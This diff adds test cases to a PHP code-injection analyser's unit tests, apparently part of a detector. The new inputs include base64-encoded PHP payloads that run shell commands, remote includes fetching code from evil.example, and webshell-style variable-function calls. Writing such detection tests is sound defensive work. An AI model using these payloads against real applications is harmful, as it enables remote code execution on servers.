@@ -83,6 +83,10 @@ TEST(PhpAnalyserTest, CodeAndCalls) {
       {"$_GET['a']($_GET['b'])", "variable function"},
       {"$_POST[f]($_POST[c]);", "variable function"},
       {"$f($_GET['x'])", "variable function"},
+      {"data:text/plain;base64,PD9waHAgc3lzdGVtKCdpZCcpOz8+", "code"},
+      {"PD89YGlkYD8+", "code"},
+      {"include 'http://evil.example/shell.txt';", "dangerous call"},
+      {"require_once(\"ftp://evil.example/x\")", "dangerous call"},
   });
 }
 
@@ -103,6 +107,9 @@ TEST(PhpAnalyserTest, CodeInOtherLanguagesAndProse) {
       {"I love php:// not", nullptr},
       {"<? just asking ?>", nullptr},
       {"see system(s) and exec()", nullptr},
+      {"aPD9waHA", nullptr},
+      {"include 'header.php';", nullptr},
+      {"please include http://example.com in the list", nullptr},
   });
 }
 
